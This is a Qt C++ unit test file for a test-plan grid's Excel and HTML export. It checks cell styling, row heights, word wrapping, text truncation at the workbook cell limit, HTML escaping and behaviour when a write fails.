    ScriptedPlatform platform;
    Program p;
    p.loadPlan();

    // The name typed was not the one written: the dialog did not ask about it.
    platform.answerSave(dir.filePath(QStringLiteral("plan.txt")));
    platform.answerYesNo(yes);
    p.click(button.toLatin1().constData());
    QCOMPARE(platform.questions.size(), 1);
    QVERIFY(platform.questions[0].contains(QStringLiteral("plan") + extension));
    QCOMPARE(contentsOf(existing) == "earlier export", !yes);

    // The name typed in full: the dialog's own question was enough.
    platform.clearRecords();
    writeFile(existing, "earlier export");
    platform.answerSave(existing);
    p.click(button.toLatin1().constData());
    QVERIFY(platform.questions.isEmpty());
    QVERIFY(contentsOf(existing) != "earlier export");
}

void TestGrid::workbookReadBack()
{
    Fixture db(Fixture::Place::BesideProgram);
    for (const char *number : {"T1001", "T1002", "T1003"})
        insertTechnique(db, QLatin1String(number));
    insertTest(db, {.n = 1, .name = "grey", .order = "1", .color = "#808080"});
    insertTest(db, {.n = 2, .name = "light", .order = "2", .color = "#808081"});
    insertTest(db, {.n = 3, .name = "unreadable", .order = "3", .color = "nope"});
    insertTest(db, {.n = 4, .name = "black", .order = "4", .color = "#000000"});
    for (const char *number : {"T1001", "T1002", "T1003"})
        link(db, 2, QLatin1String(number));
    tag(db, 1, QStringLiteral("hidden tag"));
    QTemporaryDir dir;
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();
    p.options->toggle(1);  // Description hidden
    p.options->toggle(10); // Order No. shown

    const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
    p.exportTo(platform, QStringLiteral("BitBtnExportGridToExcel"), path);
    QVERIFY(platform.errors.isEmpty());

    const Workbook book(path);
    QVERIFY(book.valid);
    const QStringList captions = {"Name", "Framework", "Implementation", "Techniques", "Order No."};
    QCOMPARE(book.rows.size(), 5);
    QCOMPARE(book.rowTexts(0), captions);
    for (const XlsxCell &cell : book.rows[0]) {
        QCOMPARE(cell.fill, QStringLiteral("FF316AC5"));
        QCOMPARE(cell.fontColor, QStringLiteral("FFFFFFFF"));
        QVERIFY(cell.bold);
    }
    QCOMPARE(book.rowTexts(1), (QStringList{"grey", "Framework 1", "Implementation 1", "", "1"}));
    QCOMPARE(book.rows[2][3].text.split(QLatin1Char('\n')).size(), 3);
    QVERIFY(!book.rows[2][3].text.contains(QLatin1Char('\r')));
    QCOMPARE(book.rowTexts(3).first(), QStringLiteral("unreadable"));

    // Name cells in the test's colour; the rest (and an unreadable colour) in the cells' style.
    const struct { int row; const char *fill; const char *font; } names[] = {
        {1, "FF808080", "FFFFFFFF"}, {2, "FF808081", "FF000000"}, {3, "FFD9EAF7", "FF000000"}, {4, "FF000000", "FFFFFFFF"}};
    for (const auto &n : names) {
        QCOMPARE(book.rows[n.row][0].fill, QLatin1String(n.fill));
        QCOMPARE(book.rows[n.row][0].fontColor, QLatin1String(n.font));
        QVERIFY(!book.rows[n.row][0].bold);
        QCOMPARE(book.rows[n.row][1].fill, QStringLiteral("FFD9EAF7"));
    }
    // Hidden columns are not written at all.
    QVERIFY(!book.sharedStrings.contains(QStringLiteral("Description 1")));
    QVERIFY(!book.sharedStrings.contains(QStringLiteral("hidden tag")));
    QVERIFY(!book.sharedStrings.contains(testId(1)));
}

void TestGrid::workbookRowsShowEveryLine_data()
{
    QTest::addColumn<QString>("description");
    QTest::addColumn<int>("links");
    QTest::addColumn<int>("tags");
    QTest::addColumn<int>("fewestLines");
    QTest::addColumn<int>("mostLines"); // 0: more than a row can hold
    const auto linesOf = [](int n) {
        QStringList lines;
        for (int i = 1; i <= n; ++i)
            lines << QStringLiteral("line %1").arg(i);
        return lines.join(QStringLiteral("\r\n"));
    };
    QTest::newRow("one line") << "one line" << 1 << 1 << 1 << 1;
    QTest::newRow("three techniques") << "one line" << 3 << 0 << 3 << 3;
    QTest::newRow("four tags") << "one line" << 0 << 4 << 4 << 4;
    QTest::newRow("description of six lines") << linesOf(6) << 1 << 0 << 6 << 6;
    QTest::newRow("long description wraps in its column") << QString(60, QLatin1Char('w')).replace(QLatin1Char('w'), "word ")
                                                          << 0 << 0 << 4 << 12;
    QTest::newRow("the tallest cell decides") << linesOf(5) << 3 << 2 << 5 << 5;
    QTest::newRow("more lines than a row holds") << linesOf(400) << 0 << 0 << 400 << 0;
}

void TestGrid::workbookRowsShowEveryLine()
{
    QFETCH(QString, description);
    QFETCH(int, links);
    QFETCH(int, tags);
    QFETCH(int, fewestLines);
    QFETCH(int, mostLines);
    Fixture db(Fixture::Place::BesideProgram);
    for (int t = 1; t <= 6; ++t)
        insertTechnique(db, QStringLiteral("T100%1").arg(t));
    insertTest(db, {.n = 1, .order = "1", .description = description});
    insertTest(db, {.n = 2, .order = "2", .description = "one line"});
    for (int t = 1; t <= links; ++t)
        link(db, 1, QStringLiteral("T100%1").arg(t));
    for (int t = 1; t <= tags; ++t)
        tag(db, 1, QStringLiteral("tag %1").arg(t));
    QTemporaryDir dir;
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();
    p.options->toggle(4); // Tags shown

    const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
    p.exportTo(platform, QStringLiteral("BitBtnExportGridToExcel"), path);
    QVERIFY(platform.errors.isEmpty());
    const Workbook book(path);
    QVERIFY(book.valid);
    QCOMPARE(book.heights.size(), 3);

    // One line of the grid's font, in points.
    QFont font(QStringLiteral("MS Sans Serif"));
    font.setPointSize(8);
    QImage points(1, 1, QImage::Format_RGB32);
    points.setDotsPerMeterX(qRound(72 / 0.0254));
    points.setDotsPerMeterY(qRound(72 / 0.0254));
    const double line = QFontMetricsF(font, &points).lineSpacing();
    QVERIFY(line > 5);

    const double height = book.heights[1];
    const QString shown = QStringLiteral("%1 pt, a line %2 pt").arg(height).arg(line);
    if (mostLines == 0) {
        QCOMPARE(height, 409.0); // the tallest row a workbook holds
    } else {
        QVERIFY2(height >= fewestLines * line, qPrintable(shown));
        QVERIFY2(height <= (mostLines + 1) * line + 1 || height == book.defaultHeight, qPrintable(shown));
    }
    // Rows of one line, the captions included, keep the sheet's height.
    QCOMPARE(book.heights[0], book.defaultHeight);
    QCOMPARE(book.heights[2], book.defaultHeight);
    QCOMPARE(book.defaultHeight, 15.0);
}

void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes_data()
{
    // A word wider than its column is broken wherever it must, as the
    // spreadsheet breaks it; so is text of characters beyond Latin-1. Line
    // breaks and tabs give the lines they give in the grid.
    addLongWordRows(false);
}

void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes()
{
    QFETCH(QString, text);
    QFETCH(int, columnWidth);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1, .order = "1", .description = text});
    QTemporaryDir dir;
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();
    WorkbookFont measure;
    const int column = p.column(QStringLiteral("Description"));
    if (const int width = columnWidthFor(columnWidth, text, measure.font, &measure.device))
        p.grid->setColumnWidth(column, width);
    // The room the grid paints the text in: the column less its grid line
    // and the cell's margins.
    const int room = p.grid->columnWidth(column) - GridLine - CellMargins.left() - CellMargins.right();

    const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
    p.exportTo(platform, QStringLiteral("BitBtnExportGridToExcel"), path);
    QVERIFY(platform.errors.isEmpty());
    const Workbook book(path);
    QVERIFY(book.valid);
    QCOMPARE(book.rows[1][2].text, withLineFeeds(text));

    // The row is as tall as the grid's row for the text: its lines within
    // that room, the cell's margins and the line between two rows, in
    // pixels at 96 per inch; at least the sheet's default height.
    const testsupport::CellLines lines(text, measure.font, room, &measure.device);
    const int pixels = qCeil(lines.height) + CellMargins.top() + CellMargins.bottom() + GridLine;
    const double needed = std::max(pixels * 72.0 / 96, book.defaultHeight);
    const double height = book.heights[1];
    QVERIFY2(qFuzzyCompare(height, needed), qPrintable(QStringLiteral("%1 pt; %2 lines need %3 pt at %4 px wide")
                                                           .arg(height).arg(lines.count()).arg(needed).arg(room)));
}

void TestGrid::longTextsCutOnlyInTheWorkbook_data()
{
    // Tests 1, 2, ... with these descriptions and implementations (an empty
    // text: the test's own short one); the items of the column choice
    // toggled before the export; the lines the message lists.
    QTest::addColumn<QString>("button");
    QTest::addColumn<QStringList>("names");
    QTest::addColumn<QStringList>("descriptions");
    QTest::addColumn<QStringList>("implementations");
    QTest::addColumn<QList<int>>("toggled");
    QTest::addColumn<QStringList>("listed");
    const QString xlsx = QStringLiteral("BitBtnExportGridToExcel");
    const QString html = QStringLiteral("BitBtnExportGridToHTML");
    const QString atLimit = wordsOfLength(32767);
    const QString overLimit = wordsOfLength(32768);
    const QString longer = wordsOfLength(45000);
    QString crLf;
    while (crLf.size() < 33000)
        crLf += QStringLiteral("step %1\r\n").arg(crLf.size() % 97);
    const QString pairAtLimit = QString(32766, QLatin1Char('x')) + QString::fromUtf8("\xf0\x9f\x98\x80") + QStringLiteral("after");

    QTest::newRow("at the limit") << xlsx << QStringList{} << QStringList{atLimit} << QStringList{} << QList<int>{}
                                  << QStringList{};
    QTest::newRow("one character over") << xlsx << QStringList{} << QStringList{overLimit} << QStringList{}
                                        << QList<int>{} << QStringList{"\"Test 1\": Description"};
    QTest::newRow("CR LF is one line break") << xlsx << QStringList{} << QStringList{crLf} << QStringList{} << QList<int>{}
                                             << QStringList{};
    QTest::newRow("a surrogate pair at the limit")
        << xlsx << QStringList{} << QStringList{pairAtLimit} << QStringList{} << QList<int>{}
        << QStringList{"\"Test 1\": Description"};
    QTest::newRow("cells of two tests, two columns")
        << xlsx << QStringList{"first", "second", "third"} << QStringList{longer, "", ""}
        << QStringList{longer, "", longer} << QList<int>{}
        << QStringList{"\"first\": Description, Implementation", "\"third\": Implementation"};
    QTest::newRow("a long name") << xlsx << QStringList{QString(40000, QLatin1Char('N'))} << QStringList{}
                                 << QStringList{} << QList<int>{}
                                 << QStringList{QLatin1Char('"') + QString(57, QLatin1Char('N')) + QStringLiteral("...\": Name")};
    // A name's line breaks and tabs (and the blanks around it) show as single blanks.
    QTest::newRow("a name with line breaks and tabs")
        << xlsx << QStringList{"\tDump\r\nLSASS  memory\nwith\tprocdump\r\n"} << QStringList{overLimit} << QStringList{}
        << QList<int>{} << QStringList{"\"Dump LSASS memory with procdump\": Description"};
    QTest::newRow("a hidden column is not written") << xlsx << QStringList{} << QStringList{longer} << QStringList{}
                                                    << QList<int>{1} << QStringList{};
    QStringList twelve(12, longer);
    QStringList listed;
    for (int n = 1; n <= 10; ++n)
        listed << QStringLiteral("\"Test %1\": Description").arg(n);
    listed << QStringLiteral("and 2 more tests");
    QTest::newRow("twelve tests") << xlsx << QStringList{} << twelve << QStringList{} << QList<int>{} << listed;
    QTest::newRow("the page keeps every text whole")
        << html << QStringList{QString(40000, QLatin1Char('N'))} << QStringList{longer + crLf} << QStringList{pairAtLimit}
        << QList<int>{} << QStringList{};
    // A pasted payload of one unbroken line, as the grid shows it cut.
    const QString payload = testsupport::unbrokenText(1000000);
    QTest::newRow("a payload of a million characters")
        << xlsx << QStringList{} << QStringList{payload} << QStringList{payload} << QList<int>{}
        << QStringList{"\"Test 1\": Description, Implementation"};
    QTest::newRow("the page keeps a payload of a million characters whole")
        << html << QStringList{payload} << QStringList{payload} << QStringList{} << QList<int>{} << QStringList{};
}

void TestGrid::longTextsCutOnlyInTheWorkbook()
{
    QFETCH(QString, button);
    QFETCH(QStringList, names);
    QFETCH(QStringList, descriptions);
    QFETCH(QStringList, implementations);
    QFETCH(QList<int>, toggled);
    QFETCH(QStringList, listed);
    Fixture db(Fixture::Place::BesideProgram);
    const qsizetype tests = std::max({names.size(), descriptions.size(), implementations.size()});
    QList<QStringList> written; // name, description, implementation of each test as the grid shows them
    for (int n = 1; n <= tests; ++n) {
        const QString name = names.value(n - 1);
        const QString description = descriptions.value(n - 1);
        const QString implementation = implementations.value(n - 1);
        TestRow row{.n = n, .order = QString::number(n)};
        if (!name.isEmpty())
            row.name = name;
        if (!description.isEmpty())
            row.description = description;
        if (!implementation.isEmpty())
            row.implementation = implementation;
        insertTest(db, row);
        written << QStringList{name.isEmpty() ? QStringLiteral("Test %1").arg(n) : name,
                               description.isEmpty() ? QStringLiteral("Description %1").arg(n) : description,
                               implementation.isEmpty() ? QStringLiteral("Implementation %1").arg(n) : implementation};
    }
    QTemporaryDir dir;
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();
    for (const int item : toggled)
        p.options->toggle(item);
    const bool workbook = button.endsWith(QLatin1String("Excel"));
    const QString path = dir.filePath(workbook ? QStringLiteral("plan.xlsx") : QStringLiteral("plan.html"));
    p.exportTo(platform, button, path);
    QVERIFY(platform.errors.isEmpty());

    // The file is written whatever was cut; one message lists what was.
    if (listed.isEmpty()) {
        QCOMPARE(platform.messages, QStringList{});
    } else {
        QCOMPARE(platform.messages.size(), 1);
        const QString message = platform.messages[0];
        QVERIFY2(message.contains(QLatin1String("32767")), qPrintable(message));
        // Between the first line and the last, the tests listed, in their
        // order, and nothing else.
        const QStringList lines = message.split(QLatin1Char('\n'));
        QVERIFY2(lines.size() == listed.size() + 2, qPrintable(message.left(2000)));
        QCOMPARE(lines.mid(1, listed.size()), listed);
        QCOMPARE(lines.last(), QStringLiteral("The HTML export keeps the whole text."));
    }

    const QStringList captions = p.shownCaptions();
    const QStringList checked = {"Name", "Description", "Implementation"}; // as in `written`
    if (!workbook) {
        const HtmlPage page(path);
        QVERIFY(page.wellFormed);
        QCOMPARE(page.rows.size(), tests);
        for (int r = 0; r < tests; ++r)
            for (int c = 0; c < 3; ++c)
                QVERIFY2(page.rows[r][captions.indexOf(checked[c])].text == withLineFeeds(written[r][c]),
                         qPrintable(QStringLiteral("test %1, column %2").arg(r + 1).arg(c)));
        return;
    }
    const Workbook book(path);
    QVERIFY(book.valid);
    QCOMPARE(book.rows.size(), tests + 1);
    for (int r = 0; r < tests; ++r) {
        for (int c = 0; c < 3; ++c) {
            const int column = captions.indexOf(checked[c]);
            if (column < 0)
                continue;
            // As the grid shows it when it fits; else cut at the limit,
            // never between the two halves of a character.
            const QString whole = withLineFeeds(written[r][c]);
            const QString cell = book.rows[r + 1][column].text;
            const QString where = QStringLiteral("test %1, %2: %3 of %4 characters")
                                      .arg(r + 1).arg(captions[column]).arg(cell.size()).arg(whole.size());
            if (whole.size() <= 32767) {
                QVERIFY2(cell == whole, qPrintable(where));
            } else {
                QVERIFY2(whole.startsWith(cell), qPrintable(where));
                QVERIFY2(cell.size() == 32767 || (cell.size() == 32766 && whole.at(32766).isHighSurrogate()),
                         qPrintable(where));
                QVERIFY(!cell.back().isHighSurrogate());
            }
        }
    }
}

void TestGrid::pageReadBack()
{
    Fixture db(Fixture::Place::BesideProgram);
    for (const char *number : {"T1001", "T1002"})
        insertTechnique(db, QLatin1String(number));
    insertTest(db, {.n = 1, .name = "<b>bold</b> & \"co\"", .order = "1", .color = "#000000"});
    insertTest(db, {.n = 2, .name = "plain", .order = "2", .color = "", .description = "first\r\nsecond"});
    link(db, 1, QStringLiteral("T1001"));
    link(db, 1, QStringLiteral("T1002"));
    tag(db, 1, QStringLiteral("a<tag>"));
    QTemporaryDir dir;
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();
    p.options->toggle(4); // Tags shown

    const QString path = dir.filePath(QStringLiteral("plan.html"));
    p.exportTo(platform, QStringLiteral("BitBtnExportGridToHTML"), path);
    QVERIFY(platform.errors.isEmpty());

    const HtmlPage page(path);
    QVERIFY(page.wellFormed);
    QCOMPARE(page.headerTexts(), StartCaptions + QStringList{"Tags"});
    QVERIFY(!page.raw.contains("<b>bold"));
    QCOMPARE(page.rows.size(), 2);
    QCOMPARE(page.rows[0].size(), 6);
    QCOMPARE(page.rows[0][0].text, QStringLiteral("<b>bold</b> & \"co\""));
    QVERIFY(page.rows[0][0].style.contains(QLatin1String("background-color: #000000")));
    QVERIFY(page.rows[0][0].style.contains(QLatin1String("color: #FFFFFF")));
    QStringList techniques = page.rows[0][4].text.split(QLatin1Char('\n'));
    techniques.sort();
    QCOMPARE(techniques, (QStringList{"T1001", "T1002"}));
    QCOMPARE(page.rows[0][5].text, QStringLiteral("a<tag>"));
    QCOMPARE(page.rows[1][2].text, QStringLiteral("first\nsecond"));
    // An unreadable colour: the cells' own style.
    QVERIFY(page.rows[1][0].style.isEmpty());
    QVERIFY(page.css.contains(QLatin1String("background-color: #D9EAF7")));
    QVERIFY(page.css.contains(QLatin1String("background-color: #316AC5")));
    QCOMPARE(page.rows[1][1].text, QStringLiteral("Framework 2"));
}

void TestGrid::failedExportKeepsExistingFile_data()
{
    QTest::addColumn<QString>("button");
    QTest::addColumn<QString>("failure");
    QTest::newRow("xlsx, disk full") << "BitBtnExportGridToExcel" << "full";
    QTest::newRow("html, disk full") << "BitBtnExportGridToHTML" << "full";
    QTest::newRow("xlsx, target is a folder") << "BitBtnExportGridToExcel" << "folder";
    QTest::newRow("html, target is a folder") << "BitBtnExportGridToHTML" << "folder";
}

void TestGrid::failedExportKeepsExistingFile()
{
    QFETCH(QString, button);
    QFETCH(QString, failure);
    Fixture db(Fixture::Place::BesideProgram);
    for (int n = 1; n <= 40; ++n)
        insertTest(db, {.n = n, .description = QString(200, QLatin1Char('x'))});
    QTemporaryDir dir;
    const QString extension = button.endsWith(QLatin1String("Excel")) ? QStringLiteral(".xlsx") : QStringLiteral(".html");
    const QString target = dir.filePath(QStringLiteral("plan") + extension);
    if (failure == QLatin1String("folder"))
        QVERIFY(QDir(dir.path()).mkdir(QStringLiteral("plan") + extension));
    else
        writeFile(target, "earlier export");
    ScriptedPlatform platform;
    Program p;
    p.loadPlan();

    platform.answerSave(target);
    {
        std::optional<testsupport::FileSizeLimit> limit;
        if (failure == QLatin1String("full")) {
            limit.emplace(256);
            QVERIFY(limit->active);
        }
        p.click(button.toLatin1().constData());
    }
    QCOMPARE(platform.errors.size(), 1);
    QVERIFY(platform.messages.isEmpty());
    if (failure == QLatin1String("folder"))
        QVERIFY(QFileInfo(target).isDir());
    else
        QCOMPARE(contentsOf(target), QByteArray("earlier export"));
    // No temporary file left behind.
    QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
             QStringList{QStringLiteral("plan") + extension});

    // Once writing can succeed, the export replaces the file.
    if (failure == QLatin1String("full")) {
        platform.clearRecords();
        platform.answerSave(target);
        p.click(button.toLatin1().constData());
        QVERIFY(platform.errors.isEmpty());
        QVERIFY(contentsOf(target).size() > 1000);
    }
}

void TestGrid::disabledToolbarCaptionsLookDisabled_data()
{
    QTest::addColumn<QString>("button");
    QTest::addColumn<bool>("active"); // the window the active one, or another window
    for (const bool active : {true, false})
        for (const char *name : {"BitBtnExportGridToExcel", "BitBtnExportGridToHTML", "BitBtnRefreshSpreadsheet",
                                 "RzLabelShowHideAttributes"})
            QTest::addRow("%s%s", name, active ? "" : ", another window active")
                << QString::fromLatin1(name) << active;
}

void TestGrid::disabledToolbarCaptionsLookDisabled()
{
    QFETCH(QString, button);
    QFETCH(bool, active);
    Fixture db(Fixture::Place::BesideProgram);
    insertTest(db, {.n = 1, .order = "1"});
    ScriptedPlatform platform;
    Program p;
    p.showGrid();
    auto *b = p.find<QWidget>(button.toLatin1().constData());
    auto *toolButton = qobject_cast<QToolButton *>(b);
    const auto picture = [&] { return active ? testsupport::pictureOf(b) : testsupport::pictureWhileInactive(b); };
    // No plan loaded: the toolbar is off.
    QVERIFY(!b->isEnabled());
    const QImage off = picture();
    p.loadPlan();
    QVERIFY(b->isEnabled());
    const QImage on = picture();
    QVERIFY(!on.isNull() && !off.isNull());

    // The caption, right of a button's picture or the label's whole text: red
    // while the toolbar is on, in the grey of disabled text while it is off.
    const int pictureWidth = toolButton ? toolButton->iconSize().width() + 6 : 0;
    const QRect caption(pictureWidth, 0, b->width() - pictureWidth, b->height());
    const QColor disabledText = QApplication::palette(b).color(
        QPalette::Disabled, toolButton ? QPalette::ButtonText : QPalette::WindowText);
    const testsupport::OnOffLook look = testsupport::onOffLook(on, off, caption, disabledText, 60);
    QVERIFY2(look.colouredOn, qPrintable(look.measured));
    QVERIFY2(look.greyOff, qPrintable(look.measured));
    QVERIFY2(look.faintOff, qPrintable(look.measured));
}

void TestGrid::workbookRowsOfFewCharactersInNarrowColumns_data()
{
    // Two characters in a column so narrow that they wrap there, or just
    // wide enough to hold them on one line: in the grid's font, and in fonts
    // whose characters are a fraction of a pixel wider than their rounded
    // widths say. The lines the text takes there, as the grid lays it out.
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("columnWidth");
    QTest::addColumn<QString>("fontFamily");
    QTest::addColumn<int>("lines");
    QTest::newRow("## in a 25 px column") << "##" << 25 << "MS Sans Serif" << 2;
    QTest::newRow("## in a 26 px column") << "##" << 26 << "MS Sans Serif" << 1;
    QTest::newRow("@@ in a 29 px column, Nimbus Sans") << "@@" << 29 << "Nimbus Sans" << 2;
    QTest::newRow("@@ in a 30 px column, Nimbus Sans") << "@@" << 30 << "Nimbus Sans" << 1;
    QTest::newRow("MM in a 29 px column, DejaVu Serif") << "MM" << 29 << "DejaVu Serif" << 2;
    QTest::newRow("WW in a 30 px column, DejaVu Serif") << "WW" << 30 << "DejaVu Serif" << 2;
    QTest::newRow("WW in a 31 px column, DejaVu Serif") << "WW" << 31 << "DejaVu Serif" << 1;
}

void TestGrid::workbookRowsOfFewCharactersInNarrowColumns()
{
    QFETCH(QString, text);
    QFETCH(int, columnWidth);
    QFETCH(QString, fontFamily);
    QFETCH(int, lines);
    WorkbookFont measure;
    measure.font.setFamily(fontFamily);
    if (fontFamily != QLatin1String("MS Sans Serif"))
        QVERIFY2(QFontInfo(measure.font).family().startsWith(fontFamily), qPrintable(QFontInfo(measure.font).family()));
    // The room the grid paints the text in: the column less its grid line
    // and the cell's margins.
    const int room = columnWidth - GridLine - CellMargins.left() - CellMargins.right();
    const testsupport::CellLines laidOut(text, measure.font, room, &measure.device);
    QCOMPARE(laidOut.count(), qsizetype(lines));

    SpreadsheetExport::Table table;
    table.fontFamily = fontFamily;
    table.fontPoints = 8;
    table.headerBackground = QColor(0x31, 0x6A, 0xC5);
    table.headerText = Qt::white;
    table.cellBackground = QColor(0xD9, 0xEA, 0xF7);
    table.cellText = Qt::black;
    table.lineColor = QColor(0xC0, 0xC0, 0xC0);
    table.captions = {QStringLiteral("Name")};
    table.widths = {columnWidth};
    table.rows.push_back({SpreadsheetExport::Cell{text, std::nullopt, std::nullopt}});
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
    QVERIFY(SpreadsheetExport::writeXlsx(path, table).empty());
    const Workbook book(path);
    QVERIFY(book.valid);
    QCOMPARE(book.rows[1][0].text, text);

    // The row is as tall as the grid's row for the text: its lines in that
    // room, the cell's margins and the line between two rows, in pixels at
    // 96 per inch; at least the sheet's default height.
    const int pixels = qCeil(laidOut.height) + CellMargins.top() + CellMargins.bottom() + GridLine;
    const double needed = std::max(pixels * 72.0 / 96, book.defaultHeight);
    const double height = book.heights[1];
    QVERIFY2(qFuzzyCompare(height, needed), qPrintable(QStringLiteral("%1 pt; %2 lines need %3 pt at %4 px wide")
                                                           .arg(height).arg(lines).arg(needed).arg(room)));
}

QTEST_MAIN(TestGrid)
#include "tst_grid.moc"
